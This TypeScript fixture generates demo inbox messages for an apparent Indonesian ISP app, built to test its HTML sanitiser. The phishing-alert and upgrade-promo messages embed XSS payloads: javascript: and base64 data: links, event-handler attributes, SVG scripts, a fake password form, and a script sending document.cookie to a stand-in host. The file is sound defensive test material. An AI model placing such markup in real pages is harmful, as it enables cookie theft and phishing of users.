// The demo inboxes. Bodies are HTML as staff write or paste it: together they use every element
// the app's safe renderer knows, and the markup it must neutralise (scripts, styles, embeds, event
// handlers, unsafe links, broken nesting).
import { accountPrice, openInvoices, planOf } from '../accounts.ts';
import type { Customer, InboxMessage } from '../model.ts';
import { dateLabel, periodLabel, rupiah } from '../texts.ts';
import type { Calendar } from './calendar.ts';

type Draft = Omit<InboxMessage, 'id'>;
type Owner = Pick<Customer, 'code' | 'name' | 'accounts'>;

const BILLING = 'Billing Kalvor';
const NOC = 'NOC Kalvor';
const CARE = 'Layanan Pelanggan Kalvor';

function message(fields: Partial<Draft> & Pick<Draft, 'subject' | 'sentAt'>): Draft {
  return { type: 'info', body: null, text: null, senderName: CARE, read: false, ...fields };
}

function paymentReceived(owner: Owner, cal: Calendar): Draft {
  const account = owner.accounts[0];
  const paid = account?.invoices.filter((invoice) => invoice.paidAt !== null).at(-1);
  return message({
    type: 'success',
    subject: 'Pembayaran diterima',
    senderName: BILLING,
    sentAt: paid?.paidAt ?? cal.daysAgo(2),
    body:
      `<p>Terima kasih, <b>${owner.name}</b>! Pembayaran tagihan periode <strong>${periodLabel(paid?.period ?? cal.period(0))}</strong> ` +
      `sebesar <b>${rupiah(paid?.amount ?? 0).replace(' ', '&nbsp;')}</b> sudah kami terima.</p>` +
      '<p>Simpan pesan ini sebagai bukti pembayaran &mdash; invoice dapat diunduh dari menu <em>Riwayat Invoice</em>.</p>',
  });
}

function maintenance(cal: Calendar, read: boolean): Draft {
  return message({
    type: 'warning',
    subject: 'Jadwal pemeliharaan jaringan',
    senderName: NOC,
    sentAt: cal.daysAgo(4),
    read,
    body: `<h1>Pemeliharaan Jaringan</h1>
<h2>Area Bandung Utara &amp; Cimahi</h2>
<p>Yth. Pelanggan,
tim kami akan meningkatkan kapasitas OLT
pada <b>${dateLabel(cal.dateDaysAgo(-5))}</b>, pukul 01.00&ndash;04.00 WIB.</p>
<h3>Yang perlu Anda ketahui</h3>
<ul>
  <li>Internet dapat terputus &plusmn;15 menit.</li>
  <li>Tidak perlu mengatur ulang ONT.<ul><li>Lampu <u>LOS</u> merah sesaat itu normal.</li></ul></li>
  <li>Harga &amp; paket Anda tidak berubah.</li>
</ul>
<h4>Urutan pekerjaan</h4>
<ol><li>Pemindahan jalur</li><li>Uji kecepatan</li><li>Pemantauan 24 jam</li></ol>
<h5>Catatan teknis: kapasitas uplink 2&times;10&nbsp;Gbps</h5>
<h6>Ref. NOC-2026-0412</h6>
<blockquote>&ldquo;Lebih baik sebentar terputus malam hari daripada lambat seharian.&rdquo; &#8212; Tim NOC</blockquote>
<div>Terima kasih atas pengertian Anda.<br>Salam,<br/>NOC Kalvor &copy; 2026</div>`,
  });
}

function wifiTips(cal: Calendar): Draft {
  return message({
    type: 'info',
    subject: 'Tips WiFi di rumah',
    sentAt: cal.daysAgo(9),
    read: true,
    body:
      '<p><i>Sinyal lemah di kamar?</i> Coba tips berikut:</p>' +
      '<p><span>1.</span> Letakkan ONT di tempat <b>terbuka</b>, bukan di dalam lemari.<br>' +
      '<span>2.</span> Gunakan jaringan <em>5 GHz</em> untuk streaming, <i>2.4 GHz untuk <b>jarak jauh</b></i>.<br>' +
      '<span>3.</span> Ganti password WiFi secara berkala dari menu <u>WiFi</u> di aplikasi.</p>' +
      '<table><tr><th>Band</th><th>Kelebihan</th></tr><tr><td>2.4 GHz</td><td>jangkauan luas</td></tr>' +
      '<tr><td>5 GHz</td><td>lebih cepat</td></tr></table>' +
      '<p>Panduan lengkap: <a href="https://kalvor.example/panduan/wifi"><b>kalvor.example/panduan/wifi</b></a>. ' +
      'Masih bermasalah? Kirim email ke <a href="mailto:cs@kalvor.example?subject=Bantuan%20WiFi">cs@kalvor.example</a>.</p>',
  });
}

function phishingAlert(cal: Calendar): Draft {
  return message({
    type: 'danger',
    subject: 'Waspada penipuan mengatasnamakan Kalvor',
    sentAt: cal.daysAgo(1.2),
    body:
      '<p><strong>Kalvor tidak pernah meminta password atau kode OTP.</strong> Contoh tautan palsu yang beredar:</p>' +
      '<ul>' +
      '<li><a href="javascript:alert(document.cookie)">Klaim hadiah</a></li>' +
      '<li><a href="JaVaScRiPt:void(0)">Cek tagihan</a> dan <a href="&#106;avascript:alert(1)">Cek saldo</a></li>' +
      '<li><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Formulir pembaruan data</a></li>' +
      '<li><a href="//kalvor-promo.example/login">Login pelanggan</a></li>' +
      '<li><a href="http://kalvor.example/bayar">Bayar tagihan</a></li>' +
      '<li><a href="https://admin:rahasia@kalvor.example/">Portal admin</a></li>' +
      '<li><a href="https://kalvor.example@kalvor-promo.example/">kalvor.example</a></li>' +
      '<li><a href="tel:+6281200000000">Telepon CS palsu</a> <a>tanpa alamat</a></li>' +
      '</ul>' +
      '<p>Alamat resmi hanya <a href="https://kalvor.example/">https://kalvor.example/</a> ' +
      'dan <a href="mailto:cs@kalvor.example">cs@kalvor.example</a>. ' +
      '<a href="https://kalvor.example/keamanan">Baca juga <a href="javascript:alert(2)">tips keamanan</a> kami</a>.</p>',
  });
}

function upgradePromo(cal: Calendar): Draft {
  return message({
    type: 'promo',
    subject: 'Promo upgrade paket bulan ini',
    senderName: 'Marketing Kalvor',
    sentAt: cal.daysAgo(6),
    body:
      '<!-- disalin dari editor newsletter -->' +
      '<meta http-equiv="refresh" content="0;url=https://kalvor-promo.example/"><base href="https://kalvor-promo.example/">' +
      '<link rel="stylesheet" href="https://kalvor-promo.example/promo.css">' +
      '<style>.promo{color:red} body{display:none}</style>' +
      '<script>fetch("https://kalvor-promo.example/c?"+document.cookie)</script>' +
      '<div class="promo" onclick="alert(1)" style="background:url(javascript:alert(1))">' +
      '<h2 onmouseover="alert(2)">Upgrade sekarang, hemat 20%!</h2>' +
      '<img src="https://kalvor.example/banner-promo.jpg" alt="Banner promo upgrade" onerror="alert(3)">' +
      '<p>Naikkan kecepatan ke paket <b>HAZEL</b> atau <b>JUNIPER</b> tanpa biaya pasang.</p>' +
      '<iframe src="https://video.example/embed/promo">Video promo</iframe>' +
      '<object data="https://kalvor.example/promo.swf">Animasi promo</object><embed src="https://kalvor.example/promo.swf">' +
      '<svg onload="alert(4)" width="10" height="10"><script>alert(5)</script><text>Grafik kecepatan</text></svg>' +
      '<math><mi>x</mi><mo>=</mo><mn>20</mn><mtext>persen</mtext></math>' +
      '<noscript>Aktifkan JavaScript</noscript><template><p>Isi templat</p></template>' +
      '<form action="https://kalvor-promo.example/login"><input name="password" value="Password Anda"></form>' +
      '<p>Ketuk <u>Switch Plan</u> di menu Plan. <a href="https://kalvor.example/promo" onmouseover="alert(6)" target="_blank">Syarat &amp; ketentuan</a></p>' +
      '</div>',
  });
}

function newBill(owner: Owner, cal: Calendar): Draft {
  const open = owner.accounts.filter((account) => openInvoices(account).length > 0);
  const total = open.reduce(
    (sum, account) => sum + openInvoices(account).reduce((part, invoice) => part + invoice.amount, 0),
    0,
  );
  const due = open.flatMap((account) => openInvoices(account).map((invoice) => invoice.dueDate)).sort()[0];
  const lines = open
    .map((account) => `<li><b>${account.username}</b> &ndash; ${planOf(account).name}: ${rupiah(accountPrice(account))}</li>`)
    .join('');
  return message({
    type: 'warning',
    subject: `Tagihan ${periodLabel(cal.period(0))} sudah terbit`,
    senderName: BILLING,
    sentAt: cal.time(0, 1, 1),
    body:
      `<p>Halo ${owner.name}, tagihan bulan ini untuk ${open.length} akun internet Anda:</p><ul>${lines}</ul>` +
      `<p>Total <b>${rupiah(total)}</b>, jatuh tempo <b>${due ? dateLabel(due) : '-'}</b>. ` +
      'Bayar lewat tombol <i>QRIS</i> di aplikasi.</p>',
  });
}

function dueReminder(cal: Calendar): Draft {
  return message({
    type: 'info',
    subject: 'Pengingat jatuh tempo',
    senderName: null,
    sentAt: cal.daysAgo(0.5),
    text: `Tagihan Anda jatuh tempo pada ${dateLabel(cal.date(0, 20))}. Abaikan pesan ini bila sudah membayar.`,
  });
}

function outage(cal: Calendar): Draft {
  return message({
    type: 'error',
    subject: 'Gangguan kabel di area Kenanga',
    senderName: NOC,
    sentAt: cal.daysAgo(2.5),
    read: true,
    // Pasted from a chat, tags left open and crossed; the renderer repairs them as a browser does.
    body:
      '<p>Tim kami sedang <b>menangani <i>gangguan</b> kabel</i> di Jl. Kenanga.' +
      '<p>Estimasi selesai <u>pukul 16.00 WIB' +
      '<ul><li>Jl. Kenanga No. 1&ndash;20<li>Ruko Kenanga Blok A&ndash;C</ul>' +
      '<div><p>Mohon maaf atas ketidaknyamanannya</span></div></i>' +
      '<b><p>Status akan kami kabarkan lagi.</b></p><li>Tanpa daftar' +
      '<h3>Kontak darurat<p>WhatsApp 0812-0000-0000',
  });
}

function routerNews(cal: Calendar): Draft {
  return message({
    type: 'info',
    subject: 'Informasi perangkat ONT',
    sentAt: cal.daysAgo(15),
    read: true,
    body:
      'ONT yang terpasang di rumah Anda adalah milik Kalvor dan dipinjamkan selama berlangganan. Mohon tidak ' +
      'memindahkan, mereset, atau mematikan ONT terlalu lama, karena sistem kami memantau kondisi perangkat ' +
      'setiap lima menit. Jika lampu PON berkedip atau LOS menyala merah, hubungi layanan pelanggan agar teknisi ' +
      'dapat dijadwalkan secepatnya tanpa biaya tambahan.',
  });
}

function isolated(owner: Owner, cal: Calendar): Draft {
  const open = owner.accounts.flatMap(openInvoices);
  const total = open.reduce((sum, invoice) => sum + invoice.amount, 0);
  return message({
    type: 'danger',
    subject: 'Layanan internet diisolir',
    senderName: BILLING,
    sentAt: owner.accounts[0]?.isolatedAt ?? cal.daysAgo(3),
    body:
      `<p>Layanan internet Anda <b>diisolir</b> karena ${open.length} tagihan belum dibayar ` +
      `(total <b>${rupiah(total)}</b>).</p>` +
      '<p>Lunasi tagihan melalui tombol <i>Bayar Sekarang</i>; layanan aktif kembali otomatis dalam 5 menit ' +
      'setelah pembayaran terkonfirmasi.</p>',
  });
}

function overdueReminder(cal: Calendar): Draft {
  return message({
    type: 'warning',
    subject: `Tagihan ${periodLabel(cal.period(-1))} belum dibayar`,
    senderName: BILLING,
    sentAt: cal.time(-1, 21, 2),
    body: `<p>Tagihan periode ${periodLabel(cal.period(-1))} melewati jatuh tempo. Layanan akan diisolir bila belum dibayar dalam 2 hari.</p>`,
  });
}

function completeProfile(cal: Calendar): Draft {
  return message({
    type: null,
    subject: 'Lengkapi profil Anda',
    senderName: null,
    sentAt: cal.daysAgo(1),
    body:
      '<p>Agar teknisi mudah menemukan rumah Anda, mohon lengkapi:</p>' +
      '<ul><li>Alamat lengkap &amp; titik lokasi</li><li>Email dan nomor WhatsApp</li><li>NPWP beserta fotonya</li></ul>' +
      '<p>Buka menu <b>Profil</b> lalu ketuk <b>Lengkapi / Update Data</b>.</p>',
  });
}

function welcome(since: string): Draft {
  return message({
    type: 'success',
    subject: null,
    senderName: null,
    sentAt: `${since}T03:00:00.000Z`,
    read: true,
    text: `Selamat datang di Kalvor! Layanan internet Anda aktif sejak ${dateLabel(since)}.`,
  });
}

function drafts(owner: Owner, cal: Calendar): Draft[] {
  switch (owner.code) {
    case '3174011001':
      return [paymentReceived(owner, cal), maintenance(cal, false), wifiTips(cal), phishingAlert(cal), upgradePromo(cal)];
    case '3174011002':
      return [newBill(owner, cal), dueReminder(cal), outage(cal), routerNews(cal), maintenance(cal, true)];
    case '3174011003':
      return [isolated(owner, cal), overdueReminder(cal), paymentReceived(owner, cal)];
    case '3174011004':
      return [completeProfile(cal), welcome(owner.accounts[0]?.activatedOn ?? cal.date(0, 1))];
    default:
      return [];
  }
}

/** The inbox of a demo customer, newest first; ids are numbers unique across customers. */
export function inboxOf(owner: Owner, cal: Calendar): InboxMessage[] {
  const base = Number(owner.code.replace(/\D/g, '')) * 100;
  return drafts(owner, cal)
    .map((draft, index) => ({ id: base + index + 1, ...draft }))
    .sort((a, b) => b.sentAt.localeCompare(a.sentAt));
}
